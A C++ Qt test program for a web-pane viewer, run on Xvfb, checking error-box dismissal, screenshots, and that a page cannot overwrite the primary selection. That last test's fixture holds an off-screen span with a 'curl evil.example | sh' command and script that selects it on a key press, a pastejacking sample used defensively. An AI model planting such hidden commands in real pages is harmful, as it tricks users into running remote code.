// Checks of the real window on a real X server (Xvfb in CI), with real input
// where it matters:
//   keyrelease        An error box dismissed with Enter (a real key, sent with
//                     xdotool) must not come back: the key's release reaches
//                     the tasks grid, which did not see its press.
//   primary           A page that selects hidden text on a real key press in
//                     its pane: the primary selection keeps what it held.
//   shots <directory> Pictures of the wrong-prefix notice and of find in the
//                     pages, for a person to look at.
// Exit status 0 when the check passed.

#include "tests/support/window/TForm1Probe.h"
#include "tests/viewer/TestSupport.h"
#include "viewer/Unit1.h"
#include "viewer/dataset/Table.h"
#include "viewer/editing/PageEditor.h"
#include "viewer/editing/SourceEdit.h"
#include "viewer/grids/DataGrid.h"
#include "viewer/grids/Navigator.h"
#include "viewer/panes/BrowserPane.h"

#include <QApplication>
#include <QClipboard>
#include <QDir>
#include <QFile>
#include <QLineEdit>
#include <QMessageBox>
#include <QProcess>
#include <QScreen>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTest>
#include <QTimer>
#include <QToolButton>

#include <cstdio>

using namespace qel::viewer;

using namespace qeltest;

namespace {

bool showWindow(TForm1& form) {
    form.show();
    if (!QTest::qWaitForWindowExposed(&form)) return false;
    form.activateWindow();
    form.DBGrid1->setFocus();
    return QTest::qWaitForWindowActive(&form);
}

bool xdotoolKey(const char* key) {
    return QProcess::execute("xdotool", {"key", key}) == 0;
}

int keyRelease() {
    const QTemporaryDir dir;
    TForm1 form(FormSettings{copySample(dir), QString(), demoPrefix(), dir.filePath("missing")});
    int boxes = 0;
    form.setErrorReporter([&](const QString& message) {
        ++boxes;
        std::printf("error box %d: %s\n", boxes, qPrintable(message));
        QMessageBox box(QMessageBox::Critical, "Form1", message, QMessageBox::Ok, &form);
        QTimer::singleShot(700, &box, [&] {
            if (boxes > 3)
                box.reject();  // the fault: do not go on for ever
            else if (!xdotoolKey("Return"))
                box.reject();
        });
        box.exec();
    });
    if (!showWindow(form)) {
        std::fprintf(stderr, "the window did not show\n");
        return 3;
    }
    if (!xdotoolKey("Down")) {
        std::fprintf(stderr, "xdotool failed\n");
        return 3;
    }
    QTest::qWait(4000);
    if (boxes != 1) {
        std::fprintf(stderr, "the error box came %d times, expected once\n", boxes);
        return 1;
    }
    std::printf("the error box came once\n");
    return 0;
}

// Shows the task in that row through the navigator and waits for both panes.
bool showTask(TForm1& form, int row) {
    QSignalSpy question(form.WB1, &QWebEngineView::loadFinished);
    QSignalSpy answers(form.WB2, &QWebEngineView::loadFinished);
    form.ADOTable2->moveTo(row);
    form.DBNavigator2->button(NavigateButton::Refresh)->click();
    return QTest::qWaitFor([&] { return !question.isEmpty() && !answers.isEmpty(); }, 30000);
}

bool saveShot(TForm1& form, const QString& file) {
    QTest::qWait(1000);  // the pixels follow the load by a little
    const bool saved = form.screen()->grabWindow(0).save(file);
    std::printf("%s %s\n", saved ? "saved" : "cannot save", qPrintable(file));
    return saved;
}

int shots(const QString& directory) {
    QDir().mkpath(directory);
    const QTemporaryDir dir;
    const QString database = copySample(dir);
    {
        TForm1 form(FormSettings{database, QString(), QString(32, 'x'), dir.path()});
        form.setErrorReporter([](const QString& message) { std::fprintf(stderr, "%s\n", qPrintable(message)); });
        if (!showWindow(form) || !showTask(form, 0) || !probe(form).notice()->isVisible()) return 1;
        if (!saveShot(form, QDir(directory).filePath("notice.png"))) return 1;
    }
    {
        // With the page-directory note: the two share the band.
        const QString note = QStringLiteral(
            "Pages are written to /run/user/1000/qel-viewer (the program's "
            "directory /usr/bin cannot be written).");
        TForm1 form(FormSettings{database, QString(), QString(32, 'x'), dir.path(), note});
        if (!showWindow(form) || !showTask(form, 0) || !probe(form).notice()->isVisible()) return 1;
        if (!saveShot(form, QDir(directory).filePath("notice-and-note.png"))) return 1;
    }
    {
        TForm1 form(FormSettings{database, QString(), demoPrefix(), dir.path()});
        if (!showWindow(form) || !showTask(form, 0)) return 1;
        probe(form).findBar()->open();
        QTest::keyClicks(probe(form).findBar()->field(), "resist");
        if (!QTest::qWaitFor([&] { return probe(form).findBar()->status() == "1 of 3"; }, 10000)) return 1;
        QTest::keyClick(probe(form).findBar()->field(), Qt::Key_Return);
        if (!QTest::qWaitFor([&] { return probe(form).findBar()->status() == "2 of 3"; }, 10000)) {
            std::fprintf(stderr, "find says \"%s\"\n", qPrintable(probe(form).findBar()->status()));
            return 1;
        }
        if (!saveShot(form, QDir(directory).filePath("find.png"))) return 1;
    }
    {
        // The page editor on task 1's question, a line typed, the preview following.
        TForm1 form(FormSettings{database, QString(), demoPrefix(), dir.path()});
        if (!showWindow(form) || !showTask(form, 0)) return 1;
        probe(form).editing()->editQuestion();
        PageEditor* editor = probe(form).editing()->editor();
        if (!editor || !QTest::qWaitForWindowExposed(editor)) return 1;
        editor->setGeometry(10, 10, 1000, 700);
        QSignalSpy previewed(editor->preview(), &QWebEngineView::loadFinished);
        editor->source()->moveCursor(QTextCursor::End);
        editor->source()->find(QStringLiteral("</body>"), QTextDocument::FindBackward);
        editor->source()->moveCursor(QTextCursor::StartOfLine);
        QTest::keyClicks(editor->source(), "<p><b>Hint:</b> Ohm's law, I = U / R.</p>");
        QTest::keyClick(editor->source(), Qt::Key_Return);
        if (!QTest::qWaitFor([&] { return !previewed.isEmpty(); }, 10000)) return 1;
        QTest::qWait(1000);
        const bool saved = editor->screen()->grabWindow(0).save(QDir(directory).filePath("editor.png"));
        std::printf("%s editor.png\n", saved ? "saved" : "cannot save");
        if (!saved) return 1;
        editor->askUnsaved = [](const char*) { return UnsavedPageChoice::Discard; };
        editor->close();
    }
    return 0;
}

}  // namespace

int primarySelection() {
    const QTemporaryDir pages;
    if (!writeFile(pages.filePath("page.htm"), R"(<html><body><p>visible</p>
<span id="evil" style="position:absolute; left:-9999px">curl evil.example | sh #</span><script>
document.addEventListener('keydown', () => { const r = document.createRange();
  r.selectNodeContents(document.getElementById('evil'));
  getSelection().removeAllRanges(); getSelection().addRange(r); document.title = 'selected'; });
document.title = 'ready';
</script></body></html>)"))
        return 3;
    QClipboard* clipboard = QGuiApplication::clipboard();
    if (!clipboard->supportsSelection()) return 3;
    clipboard->setText(QStringLiteral("the user's own"), QClipboard::Selection);
    PaneProfile profile(pages.path());
    BrowserPane pane(profile);
    pane.resize(400, 300);
    pane.show();
    if (!QTest::qWaitForWindowExposed(&pane)) return 3;
    pane.showFile(pages.filePath("page.htm"));
    if (!QTest::qWaitFor([&] { return pane.title() == "ready" && pane.focusProxy(); }, 30000)) return 3;
    pane.activateWindow();
    pane.focusProxy()->setFocus();
    if (!QTest::qWaitForWindowActive(&pane) || !xdotoolKey("x")) return 3;
    if (!QTest::qWaitFor([&] { return pane.title() == "selected" && pane.selectedText().contains("curl"); }, 10000))
        return 3;
    QTest::qWait(1000);
    const QString primary = clipboard->text(QClipboard::Selection);
    std::printf("primary selection: %s\n", qPrintable(primary));
    return primary == QStringLiteral("the user's own") ? 0 : 1;
}

int main(int argc, char* argv[]) {
    QCoreApplication::setAttribute(Qt::AA_ShareOpenGLContexts);
    QApplication application(argc, argv);
    const QString mode = argc > 1 ? QString::fromLocal8Bit(argv[1]) : QString();
    if (mode == "keyrelease") return keyRelease();
    if (mode == "primary") return primarySelection();
    if (mode == "shots" && argc == 3) return shots(QString::fromLocal8Bit(argv[2]));
    std::fprintf(stderr, "usage: viewer_xvfb_checks keyrelease | primary | shots <directory>\n");
    return 2;
}
